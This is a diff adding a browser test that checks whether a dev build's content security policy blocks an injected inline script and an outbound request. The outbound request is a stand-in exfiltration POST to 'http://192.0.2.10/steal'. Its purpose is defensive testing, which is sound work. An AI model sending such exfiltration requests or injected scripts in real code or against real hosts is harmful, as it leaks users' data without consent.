@@ -1,0 +1,47 @@
+// The dev build's content security policy in Chromium: the page carries it, and it blocks an injected inline
+// script and a connection to a host outside the build environment.
+import type { Browser } from 'playwright-core';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { APP_URL, launch, phonePage } from './browser';
+import { takePolicyViolations } from './policy-watch';
+
+let browser: Browser;
+beforeAll(async () => {
+  browser = await launch();
+});
+afterAll(async () => {
+  await browser.close();
+});
+
+describe('content security policy', () => {
+  it('blocks an inline script and a connection outside the environment, and allows the stand-in', async () => {
+    const page = await phonePage(browser);
+    await page.goto(APP_URL);
+    await page.locator('ion-alert.language-alert').waitFor();
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+    expect(policy).toContain("script-src 'self';");
+    expect(policy).toContain('connect-src');
+    expect(takePolicyViolations()).toEqual([]);
+
+    const outcome = await page.evaluate(async () => {
+      const w = window as unknown as Record<string, unknown>;
+      const script = document.createElement('script');
+      script.textContent = 'window.__inlineRan = true';
+      document.head.appendChild(script);
+      let outside = 'answered';
+      try {
+        await fetch('http://192.0.2.10/steal', { method: 'POST', body: 'x' });
+      } catch {
+        outside = 'refused';
+      }
+      const standin = (await fetch('http://127.0.0.1:3100/__standin/requests')).ok;
+      await new Promise((r) => setTimeout(r, 200));
+      return { inlineRan: w['__inlineRan'] === true, outside, standin };
+    });
+    expect(outcome).toEqual({ inlineRan: false, outside: 'refused', standin: true });
+    const violations = takePolicyViolations();
+    expect(violations.map((v) => v.directive).sort()).toEqual(['connect-src', 'script-src-elem']);
+    expect(violations.find((v) => v.directive === 'connect-src')?.blocked).toContain('192.0.2.10');
+    await page.context().close();
+  });
+});
